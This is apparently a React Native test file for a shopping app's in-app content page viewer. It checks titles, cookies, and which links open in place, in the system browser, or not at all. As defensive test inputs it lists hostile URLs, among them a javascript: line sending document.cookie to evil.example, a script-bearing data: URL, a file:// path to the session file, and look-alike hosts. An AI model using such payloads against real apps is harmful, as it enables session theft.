import { act, screen, waitFor, within } from '@testing-library/react-native';
import { Linking } from 'react-native';

import { BASE_URL } from '@/core/config/urls';
import { crashReporterDouble } from '@/core/platform/crashReporter/double';
import { inAppBrowserDouble } from '@/core/platform/inAppBrowser/double';
import { webViewDouble } from '@/core/platform/webView/double';
import { appNavigationRef, navigateApp, renderApp } from '@/navigation/navigators/testing/appTree';
import { notePressedPage } from '@/core/navigation/pressedPages';
import { SCREENS } from '@/core/navigation/routes';

const header = () => screen.getAllByTestId('app-header').at(-1)!;
const open = (params: object) =>
  navigateApp(() => appNavigationRef.navigate(SCREENS.cms_viewer, params));
const page = (path: string) => `${BASE_URL}${path}`;
/** The shop's host on another port: not the origin the viewer loads. */
const otherPort = (path: string) =>
  `${BASE_URL.replace(/:(\d+)$/, (_, port: string) => `:${Number(port) + 1}`)}${path}`;
// The app's other start-up requests have no server here; only the viewer's own reports count.
const viewerReports = () =>
  crashReporterDouble
    .callsOf('captureException')
    .filter((call) => JSON.stringify(call).includes('CmsPagesViewer'));
const view = () => {
  const current = webViewDouble.current();
  if (!current) throw new Error('no web view');
  return current;
};
const overlayBusy = () => screen.getByTestId('view-overlay').props['aria-busy'] as boolean;
const focusedRoute = () => appNavigationRef.getCurrentRoute();

let openURL: jest.SpyInstance;

beforeEach(() => {
  crashReporterDouble.reset();
  webViewDouble.reset();
  inAppBrowserDouble.reset();
  openURL = jest.spyOn(Linking, 'openURL').mockClear().mockResolvedValue(true);
  jest.spyOn(console, 'error').mockImplementation(() => undefined);
  jest.spyOn(console, 'warn').mockImplementation(() => undefined);
});

afterEach(() => jest.restoreAllMocks());

describe('the content page viewer', () => {
  it('loads the page without the site’s header, with the app cookie, dimmed until the page answers', async () => {
    renderApp();
    await open({ url: page('/Garantia/'), title: 'Garantías de producto' });

    expect(within(header()).getByText('Garantías de producto')).toBeOnTheScreen();
    expect(view().url).toBe(page('/Garantia/?no-header'));
    expect(webViewDouble.cookies).toEqual([
      expect.objectContaining({
        url: page('/Garantia/'),
        name: 'mobileoutput',
        value: 'true',
        domain: new URL(BASE_URL).hostname,
        path: '/',
      }),
    ]);
    expect(overlayBusy()).toBe(true);

    act(() => view().progress('Garantía de productos | Quelvora'));
    expect(webViewDouble.callsOf('injectScript')).toHaveLength(1);
    expect(overlayBusy()).toBe(true);
    act(() => view().post('Done'));
    expect(overlayBusy()).toBe(false);
    expect(viewerReports()).toEqual([]);
  });

  it.each([
    ['the title it was opened with', 'Garantías de producto', 'Garantías de producto'],
    ['an empty title it was opened with', '', ''],
    ['the page’s own title without one', undefined, 'Garantía de productos | Quelvora'],
  ])('titles its header with %s', async (_case, title, shown) => {
    renderApp();
    await open({ url: page('/Garantia/'), title });
    act(() => view().progress('Garantía de productos | Quelvora'));

    const headerTitle = within(header()).queryByText('Garantía de productos | Quelvora');
    if (shown === 'Garantía de productos | Quelvora') expect(headerTitle).toBeOnTheScreen();
    else expect(headerTitle).toBeNull();
    if (shown !== '') expect(within(header()).getByText(shown)).toBeOnTheScreen();
  });

  it('loads a page it cannot store the cookie for all the same', async () => {
    webViewDouble.setCookieFailure(new Error('no cookie store'));
    renderApp();
    await open({ url: page('/Garantia/'), title: 'Garantías' });
    expect(view().url).toBe(page('/Garantia/?no-header'));
    act(() => view().post('Done'));
    expect(overlayBusy()).toBe(false);
  });

  it('opens a new page in its place without dimming it again', async () => {
    renderApp();
    await open({ url: page('/Garantia/'), title: 'Garantías de producto' });
    act(() => view().post('Done'));

    await act(async () => {
      expect(
        view().navigate(page('/todas-preguntas-sin-responder/'), { navigationType: 'click' }),
      ).toBe(false);
    });
    await waitFor(() => expect(view().url).toBe(page('/todas-preguntas-sin-responder/?no-header')));
    expect(within(header()).getByText('Preguntas sin responder')).toBeOnTheScreen();
    expect(webViewDouble.cookies.map((cookie) => cookie.url)).toEqual([
      page('/Garantia/'),
      page('/todas-preguntas-sin-responder/'),
    ]);
    expect(overlayBusy()).toBe(false);
  });

  it('takes the contact page to customer service', async () => {
    renderApp();
    await open({ url: page('/Garantia/') });
    await act(async () => {
      expect(view().navigate(page('/contacto/'), { navigationType: 'click' })).toBe(false);
    });
    await waitFor(() => expect(focusedRoute()?.name).toBe(SCREENS.account_support));
  });

  it.each([
    ['a document to the device', page('/manuales/ficha.pdf'), 'system'],
    ['another site’s document to the device', 'https://cdn.example/ficha.pdf', 'system'],
    ['another port of the shop’s host to the in-app browser', otherPort('/Garantia/'), 'in-app'],
  ])('hands %s and keeps its page', async (_case, url, where) => {
    renderApp();
    await open({ url: page('/Garantia/') });
    await act(async () => {
      expect(view().navigate(url, { navigationType: 'click' })).toBe(false);
    });

    await waitFor(() =>
      expect(where === 'system' ? openURL.mock.calls : inAppBrowserDouble.requestedUrls).toEqual(
        where === 'system' ? [[url]] : [url],
      ),
    );
    expect(where === 'system' ? inAppBrowserDouble.requestedUrls : openURL.mock.calls).toEqual([]);
    expect(view().url).toBe(page('/Garantia/?no-header'));
    expect(focusedRoute()?.name).toBe(SCREENS.cms_viewer);
  });

  it.each([
    ['a script', 'javascript:fetch("https://evil.example/?c="+document.cookie)'],
    ['an Android intent', 'intent://scan/#Intent;scheme=zxing;end'],
    ['a file of the device', 'file:///data/data/mx.quelvora.app/files/session'],
  ])('never opens %s that its page asks for', async (_case, url) => {
    renderApp();
    await open({ url: page('/Garantia/') });
    await act(async () => {
      expect(view().navigate(url, { navigationType: 'click' })).toBe(false);
    });
    expect(openURL).not.toHaveBeenCalled();
    expect(inAppBrowserDouble.requestedUrls).toEqual([]);
    expect(focusedRoute()?.name).toBe(SCREENS.cms_viewer);
  });

  it.each([
    ['another site, in the system browser', 'https://evil.example/Garantia/', 'system'],
    [
      'a look-alike host, in the system browser',
      `${BASE_URL.replace(/(:\d+)?$/, '.evil.example$1')}/Garantia/`,
      'system',
    ],
    ['the shop’s host on another port, in the in-app browser', otherPort('/Garantia/'), 'in-app'],
  ])(
    'opens %s when a press asks for it, instead of loading it, and leaves',
    async (_case, url, where) => {
      renderApp();
      await navigateApp(() => appNavigationRef.navigate(SCREENS.misc_faq));
      notePressedPage(url);
      await open({ url, title: 'Inicia sesión aquí' });

      await waitFor(() =>
        expect(where === 'system' ? openURL.mock.calls : inAppBrowserDouble.requestedUrls).toEqual(
          where === 'system' ? [[url]] : [url],
        ),
      );
      expect(webViewDouble.current()).toBeUndefined();
      await waitFor(() => expect(focusedRoute()?.name).toBe(SCREENS.misc_faq));
      expect(viewerReports()).toEqual([]);
    },
  );

  it.each([
    ['another site', 'https://evil.example/x'],
    ['another site behind the shop’s host as its user', `${BASE_URL}@evil.example/`],
    ['a look-alike host', `${BASE_URL.replace(/(:\d+)?$/, '.evil.example$1')}/Garantia/`],
  ])('opens nothing for %s that came in a link, and reports it', async (_case, url) => {
    renderApp();
    await navigateApp(() => appNavigationRef.navigate(SCREENS.misc_faq));
    // A press once asked for another page: the mark is that page's alone.
    notePressedPage('https://elsewhere.example/');
    await open({ url });

    expect(screen.getByTestId('unavailable-page')).toBeOnTheScreen();
    expect(openURL).not.toHaveBeenCalled();
    expect(inAppBrowserDouble.requestedUrls).toEqual([]);
    expect(webViewDouble.current()).toBeUndefined();
    expect(JSON.stringify(viewerReports())).toContain('refused an address of another site');
  });

  it('opens another site once for one press: the same address opened again by a link stays shut', async () => {
    renderApp();
    await navigateApp(() => appNavigationRef.navigate(SCREENS.misc_faq));
    notePressedPage('https://evil.example/x');
    await open({ url: 'https://evil.example/x' });
    await waitFor(() => expect(openURL.mock.calls).toEqual([['https://evil.example/x']]));
    await waitFor(() => expect(focusedRoute()?.name).toBe(SCREENS.misc_faq));

    await open({ url: 'https://evil.example/x' });
    expect(screen.getByTestId('unavailable-page')).toBeOnTheScreen();
    expect(openURL).toHaveBeenCalledTimes(1);
  });

  it.each([
    ['javascript', 'javascript:alert(document.cookie)'],
    ['an Android intent', 'intent://scan/#Intent;scheme=zxing;end'],
    ['a data address', 'data:text/html,<script>alert(1)</script>'],
    ['a scheme-relative address', '//evil.example/Garantia/'],
    ['a file', 'file:///data/data/mx.quelvora.app/files/session'],
    ['an app link', 'quelvora://cms-viewer/x'],
    ['a shop path without the origin', '/Garantia/'],
    ['no address', undefined],
  ])('refuses %s: no page, no title of its own, and a report', async (_, url) => {
    renderApp();
    await open({ url, title: 'Inicia sesión aquí' });

    expect(screen.getByTestId('unavailable-page')).toBeOnTheScreen();
    expect(webViewDouble.current()).toBeUndefined();
    expect(openURL).not.toHaveBeenCalled();
    expect(inAppBrowserDouble.requestedUrls).toEqual([]);
    expect(within(header()).queryByText('Inicia sesión aquí')).toBeNull();
    const reports = viewerReports();
    expect(reports).toHaveLength(1);
    expect(JSON.stringify(reports)).toContain('Error is comming from CmsPagesViewer: refused');
    expect(JSON.stringify(reports)).not.toContain('evil.example');
    expect(JSON.stringify(reports)).not.toContain('cookie');
  });
});
